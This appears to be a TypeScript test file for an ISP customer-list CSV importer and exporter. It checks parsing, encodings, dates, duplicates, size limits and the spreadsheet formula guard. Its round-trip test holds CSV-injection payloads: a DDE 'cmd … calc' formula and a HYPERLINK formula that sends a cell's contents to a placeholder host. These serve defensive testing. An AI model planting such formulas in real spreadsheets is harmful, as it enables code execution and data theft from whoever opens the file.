import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { csv } from '../alat/csv.ts';
import {
  BARIS_MAKS,
  bacaCsv,
  bacaImporTeks,
  barisKePelanggan,
  GalatImpor,
  Kenal,
  PANJANG_MAKS,
  rencanaImpor,
  SEL_MAKS,
  tanggalImpor,
  teksBerkas,
  teksBerkasBertahap,
  teksRencana,
  tolakUkuran,
  UKURAN_MAKS,
} from './baca.ts';
import { barisPelanggan } from './ekspor.ts';
import type { Paket, Pelanggan } from '../inti/rekam.ts';

test('bacaCsv: separators, quotes, byte-order mark, line ends and empty rows', () => {
  const kasus: [string, string, string[][]][] = [
    ['semicolon', 'a;b;c\n1;2;3', [['a', 'b', 'c'], ['1', '2', '3']]],
    ['comma', 'a,b\n1,2\n', [['a', 'b'], ['1', '2']]],
    ['byte-order mark and CRLF', '\uFEFFNama;PPPOE\r\nBudi;budi1\r\n', [['Nama', 'PPPOE'], ['Budi', 'budi1']]],
    ['doubled quotes and a line break inside quotes', '"Jl. ""Mawar""";"baris 1\nbaris 2";x', [['Jl. "Mawar"', 'baris 1\nbaris 2', 'x']]],
    ['separator inside quotes', '"a;b";c', [['a;b', 'c']]],
    ['a quote in the middle of a cell switches quoting on', 'ab"c;d"e;f', [['abc;de', 'f']]],
    ['blanks trimmed, also inside quotes', '  a ;" b  "; \t', [['a', 'b', '']]],
    ['empty lines and rows of empty cells dropped', 'a;b\n\n;;\n \n1;2\n\n', [['a', 'b'], ['1', '2']]],
    ['an unclosed quote runs to the end', 'a;"b\nc', [['a', 'b\nc']]],
    ['nothing', '', []],
    ['only a mark', '\uFEFF', []],
  ];
  for (const [nama, masuk, harap] of kasus) {
    assert.deepEqual(bacaCsv(masuk), harap, nama);
  }
  // the first line holds a semicolon inside quotes: the whole file is read with ";"
  assert.deepEqual(bacaCsv('"Nama;x",b\n1,2;3'), [['Nama;x,b'], ['1,2', '3']]);
});

test('a file is read as UTF-8, or as the Windows code page a spreadsheet saves in', () => {
  const utf8 = new TextEncoder().encode('\uFEFFNama;Alamat\nJosé;Jl. Café\n');
  assert.deepEqual(bacaCsv(teksBerkas(utf8)), [['Nama', 'Alamat'], ['José', 'Jl. Café']]);
  // the same text saved as "CSV" by a spreadsheet on Windows: é is the single byte 0xE9
  const ansi = Uint8Array.from([...'Nama;Alamat\nJos\u00e9;Jl. Caf\u00e9\n'].map((c) => c.charCodeAt(0)));
  assert.deepEqual(bacaCsv(teksBerkas(ansi)), [['Nama', 'Alamat'], ['José', 'Jl. Café']]);
});

test('a long file decoded in slices gives the same text: a character split across slices, a code-page byte after the first slice', async () => {
  const MB = 1 << 20;
  // "é" is two bytes in UTF-8; the first ends the first slice
  const utf8 = new TextEncoder().encode('a'.repeat(MB - 1) + 'é' + 'b'.repeat(10));
  let jeda = 0;
  const tunggu = async () => {
    jeda++;
  };
  assert.equal(await teksBerkasBertahap(utf8.buffer as ArrayBuffer, tunggu), new TextDecoder().decode(utf8));
  assert.equal(jeda, 1);
  const ansi = Uint8Array.from([...'x'.repeat(MB + 5) + 'Caf\u00e9'].map((c) => c.charCodeAt(0)));
  assert.equal(await teksBerkasBertahap(ansi.buffer as ArrayBuffer, tunggu), teksBerkas(ansi));
  assert.ok(teksBerkas(ansi).endsWith('Café'));
});

test('the CSV writer and the reader agree, formula guard included', () => {
  const baris = [['Nama', 'Catatan'], ['=SUM(A1)', 'baris 1\nbaris "2"'], ['-Budi', '-5'], ['+62812', '@x']];
  assert.deepEqual(bacaCsv(csv(baris)), [['Nama', 'Catatan'], ["'=SUM(A1)", 'baris 1\nbaris "2"'], ["'-Budi", '-5'], ["'+62812", "'@x"]]);
});

test('tanggalImpor: both forms a spreadsheet saves, ranges left to the service', () => {
  const kasus: [string, string][] = [
    ['2026-12-31', '2026-12-31'],
    ['2026-1-5', '2026-01-05'],
    ['31/12/2026', '2026-12-31'],
    ['5/1/2026', '2026-01-05'],
    ['05-01-2026', '2026-01-05'],
    [' 2026-12-31 ', '2026-12-31'],
    ['2026-13-05', '2026-13-05'],
    ['45/02/2026', '2026-02-45'],
    ['', ''],
    ['kemarin', ''],
    ['2026/12/31', ''],
    ['31/12/26', ''],
    ['2026-12-31 10:00', ''],
    ['20261231', ''],
  ];
  for (const [masuk, harap] of kasus) assert.equal(tanggalImpor(masuk), harap, masuk);
});

const PAKET: Paket[] = [
  { id: 1, nama: 'Rumahan 10M', harga: 150000 },
  { id: 2, nama: 'Hemat 5M', harga: '100000' },
];
const HARI = '2026-12-20';

test('a row becomes a new customer: defaults for missing cells, billing day limited, package by name', () => {
  const kasus: [string, string[], Partial<ReturnType<typeof barisKePelanggan>['isian']>, boolean][] = [
    [
      'full row',
      ['Budi', 'budi1', '10.0.0.2', '0812-3456-7890', 'Jl. Mawar', '31/12/2026', '15', 'rumahan 10m', 'Blok A', 'catat', 'lebih'],
      { nama: 'Budi', pppoe: 'budi1', ipAddress: '10.0.0.2', telepon: '6281234567890', alamat: 'Jl. Mawar', tglDaftar: '2026-12-31', tglTagihan: 15, hargaPaket: 150000, lokasi: 'Blok A', catatan: 'catat' },
      false,
    ],
    ['only a name', ['Ani'], { pppoe: '', telepon: '', tglDaftar: HARI, tglTagihan: 1, hargaPaket: 0, lokasi: 'Umum', catatan: '' }, true],
    ['billing day 0', ['A', '', '', '', '', '', '0', 'Hemat 5M'], { tglTagihan: 1, hargaPaket: 100000 }, false],
    ['billing day 45', ['A', '', '', '', '', '', '45'], { tglTagihan: 31 }, true],
    ['billing day not a number', ['A', '', '', '', '', '', 'tgl'], { tglTagihan: 1 }, true],
    ['unknown package', ['A', '', '', '', '', '', '', 'Gold 50M'], { hargaPaket: 0 }, true],
    // the customer export writes the price itself when no package has it
    ['a plain price', ['A', '', '', '', '', '', '', '175000'], { hargaPaket: 175000 }, false],
    ['phone too short stays as typed', ['A', '', '', '0812'], { telepon: '0812' }, true],
    ['unreadable date is today', ['A', '', '', '', '', '2026/12/31'], { tglDaftar: HARI }, true],
    ['calendar-invalid date goes to the service as read', ['A', '', '', '', '', '2026-13-05'], { tglDaftar: '2026-13-05' }, true],
    ['guarded cells lose the apostrophe', ["'-Budi", '', '', "'+62 812 3456 789", '', '', '', '', '', "'=x"], { nama: '-Budi', telepon: '628123456789', catatan: '=x' }, true],
  ];
  for (const [nama, sel, harap, asing] of kasus) {
    const b = barisKePelanggan(sel, PAKET, HARI);
    assert.deepEqual(Object.fromEntries(Object.keys(harap).map((k) => [k, b.isian[k as keyof typeof b.isian]])), harap, nama);
    assert.equal(b.paketAsing, asing, nama + ' (paket)');
    assert.deepEqual([b.isian.isProrata, b.isian.nominalProrata, b.isian.foto, b.isian.router_id, b.isian.odcOdpId, b.isian.maps], [0, 0, '', '', '', ''], nama);
  }
});

test('the file: header and nameless rows dropped; duplicates by PPPoE, or by name where one side has no PPPoE', () => {
  const teks = 'Nama;PPPOE\nBudi;budi1\n;tanpa-nama\nbudi;lain\nCici;cici\nDodi;cici\nEka;eka;;;;;;Gold\neka;';
  const baris = bacaImporTeks(teks, PAKET, HARI);
  assert.deepEqual(baris.map((b) => b.isian.nama), ['Budi', 'budi', 'Cici', 'Dodi', 'Eka', 'eka']);
  const lama = [
    { nama: 'BUDI ', pppoe: '' },
    { nama: 'Zaki', pppoe: 'cici' },
    { nama: 'Eka', pppoe: 'eka9' },
  ];
  const kenal = new Kenal(lama);
  // Eka with PPPoE "eka" is another subscriber than Eka with "eka9"; "eka" without one cannot be told apart
  assert.deepEqual(baris.map((b) => kenal.ada(b.isian)), [true, true, true, true, false, true]);
  const r = rencanaImpor(baris, lama);
  assert.deepEqual(r, { n: 6, ada: 5, asing: 6 });
  assert.equal(teksRencana(r), '5 di antaranya sudah ada (nama/PPPoE sama) dan akan DILEWATI. 6 paketnya tidak dikenal (harga 0).');
  assert.equal(teksRencana({ n: 1, ada: 0, asing: 0 }), '');
  assert.deepEqual(bacaImporTeks('Nama;PPPOE\n', PAKET, HARI), []);
});

test('a customer export reads back as the same customers', () => {
  const p = (v: Partial<Pelanggan>): Pelanggan =>
    ({ id: 1, nama: '', telepon: '', hargaPaket: 0, lokasi: '', alamat: '', tglDaftar: '', tglTagihan: 1, pppoe: '', ipAddress: '', catatan: '', ...v }) as Pelanggan;
  const pelanggan = [
    p({ nama: 'Budi "Bud" Santoso', pppoe: 'budi1', telepon: '6281234567890', hargaPaket: 150000, lokasi: 'Blok A', alamat: 'Jl. Mawar; No 1\nRT 2', tglDaftar: '2025-03-09', tglTagihan: 9, catatan: '- pasang ulang' }),
    p({ nama: '=Cici', pppoe: 'cici', hargaPaket: 175000, lokasi: 'Blok B', tglDaftar: '2024-12-31', tglTagihan: 31 }),
    // formulas that start like a negative number, and texts that look guarded already
    p({ nama: "-2+3+cmd|' /C calc'!A0", pppoe: '-', alamat: '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")', catatan: "'=sudah dijaga", lokasi: "'-5", tglDaftar: '2025-01-01' }),
    p({ nama: '-5', pppoe: '+62', alamat: '@x', catatan: '\rcmd', lokasi: 'Umum', telepon: '12,5', tglDaftar: '2025-01-02' }),
  ];
  const kembali = bacaImporTeks(csv(barisPelanggan({ pelanggan, paket: PAKET })), PAKET, HARI).map((b) => b.isian);
  assert.deepEqual(
    kembali.map((x) => [x.nama, x.pppoe, x.telepon, x.hargaPaket, x.lokasi, x.alamat, x.tglDaftar, x.tglTagihan, x.catatan]),
    pelanggan.map((x) => [x.nama, x.pppoe, x.telepon, x.hargaPaket, x.lokasi, x.alamat, x.tglDaftar, x.tglTagihan, x.catatan]),
  );
});

describe('limits of a customer file', () => {
  const judul = 'Nama;PPPOE;IP_Address;No_WA;Alamat;Tgl_Daftar;Tgl_Tagihan;Nama_Paket;Lokasi;Catatan\n';
  const galat = (f: () => unknown): string => {
    try {
      f();
    } catch (e) {
      if (e instanceof GalatImpor) return e.message;
      throw e;
    }
    return '';
  };

  test('a file over 5 MB is refused from its size, in words', () => {
    assert.equal(tolakUkuran(0), '');
    assert.equal(tolakUkuran(UKURAN_MAKS), '');
    assert.equal(tolakUkuran(19 * 1024 * 1024), 'File terlalu besar (19,0 MB). Paling besar 5 MB per file: bagi daftar pelanggan menjadi beberapa file.');
    assert.match(tolakUkuran(UKURAN_MAKS + 1), /^File terlalu besar \(5,0 MB\)/);
  });

  test('more customers than 20,000 are refused, and reading stops there', () => {
    const baris = (n: number) => judul + Array.from({ length: n }, (_, i) => `Pelanggan ${i};p${i}\n`).join('');
    assert.equal(bacaImporTeks(baris(BARIS_MAKS), PAKET, HARI).length, BARIS_MAKS);
    // empty lines are no customers
    assert.equal(bacaImporTeks(baris(BARIS_MAKS) + '\n;;\n\n', PAKET, HARI).length, BARIS_MAKS);
    const lebih = 'File berisi lebih dari 20.000 baris pelanggan. Bagi menjadi beberapa file, paling banyak 20.000 baris per file.';
    assert.equal(galat(() => bacaImporTeks(baris(BARIS_MAKS + 1), PAKET, HARI)), lebih);
    // what follows the limit is never read: an endless quoted cell after it is not what is reported
    assert.equal(galat(() => bacaImporTeks(baris(BARIS_MAKS + 1) + '"' + 'x'.repeat(3 * SEL_MAKS), PAKET, HARI)), lebih);
  });

  test('a cell longer than the field it fills is refused, every such cell named, before anything is sent', () => {
    const panjang = (n: number) => 'a'.repeat(n);
    // column, its limit as the service checks it
    const kolom: [number, keyof typeof PANJANG_MAKS, number][] = [
      [0, 'Nama', 100],
      [1, 'PPPOE', 100],
      [2, 'IP_Address', 100],
      [3, 'No_WA', 30],
      [4, 'Alamat', 500],
      [8, 'Lokasi', 100],
      [9, 'Catatan', 2000],
    ];
    for (const [i, nama, maks] of kolom) {
      assert.equal(PANJANG_MAKS[nama], maks, nama);
      const sel = (v: string) => Array.from({ length: 10 }, (_, j) => (j === i ? v : j === 0 ? 'Budi' : '')).join(';');
      // blanks around the text are not counted: the service trims them
      assert.equal(bacaImporTeks(judul + sel(panjang(maks)) + '\n' + sel(`"  ${'b'.repeat(maks)}  "`) + '\n', PAKET, HARI).length, 2, nama);
      const pesan = galat(() => bacaImporTeks(judul + 'Ani;ani\n' + sel(panjang(maks + 1)) + '\n', PAKET, HARI));
      const siapa = i === 0 ? panjang(30) + '…' : 'Budi';
      assert.equal(pesan, `Tidak ada yang diimport: ada isi yang lebih panjang dari kolomnya. Perbaiki file lalu pilih lagi.\nBaris 3 (${siapa}): ${nama} ${(maks + 1).toLocaleString('id-ID')} karakter, paling banyak ${maks.toLocaleString('id-ID')}.`, nama);
    }
    // many: the first few named, the rest counted
    const banyak = judul + Array.from({ length: 8 }, (_, i) => `P${i};${panjang(101)}`).join('\n');
    const pesan = galat(() => bacaImporTeks(banyak, PAKET, HARI)).split('\n');
    assert.deepEqual([pesan.length, pesan[1], pesan.at(-1)], [7, 'Baris 2 (P0): PPPOE 101 karakter, paling banyak 100.', '… dan 3 lainnya.']);
  });

  test("the limits are the service's own for the fields they fill", async () => {
    const { AKSI_LAYANAN } = await import('../../../server/src/aksi/daftar.ts');
    const skema = AKSI_LAYANAN.add_pelanggan.skema;
    const medan: Record<keyof typeof PANJANG_MAKS, string> = { Nama: 'nama', PPPOE: 'pppoe', IP_Address: 'ipAddress', No_WA: 'telepon', Alamat: 'alamat', Lokasi: 'lokasi', Catatan: 'catatan' };
    for (const [kolom, maks] of Object.entries(PANJANG_MAKS) as [keyof typeof PANJANG_MAKS, number][]) {
      assert.equal(skema.safeParse({ [medan[kolom]]: 'a'.repeat(maks) }).success, true, kolom);
      assert.equal(skema.safeParse({ [medan[kolom]]: 'a'.repeat(maks + 1) }).success, false, kolom);
    }
  });

  test('a cell longer than any field stops reading where it is', () => {
    const teks = judul + 'Budi;b\nAni;"' + 'x'.repeat(20 * SEL_MAKS);
    assert.equal(galat(() => bacaImporTeks(teks, PAKET, HARI)), 'Baris 3, kolom 2: isinya lebih dari 4.000 karakter. Tidak ada kolom pelanggan sepanjang itu; periksa file-nya.');
    assert.equal(galat(() => bacaCsv('a;' + 'y'.repeat(SEL_MAKS + 1), { sel: SEL_MAKS })), 'Baris 1, kolom 2: isinya lebih dari 4.000 karakter. Tidak ada kolom pelanggan sepanjang itu; periksa file-nya.');
    assert.deepEqual(bacaCsv('a;' + 'y'.repeat(SEL_MAKS), { sel: SEL_MAKS }), [['a', 'y'.repeat(SEL_MAKS)]]);
  });
});
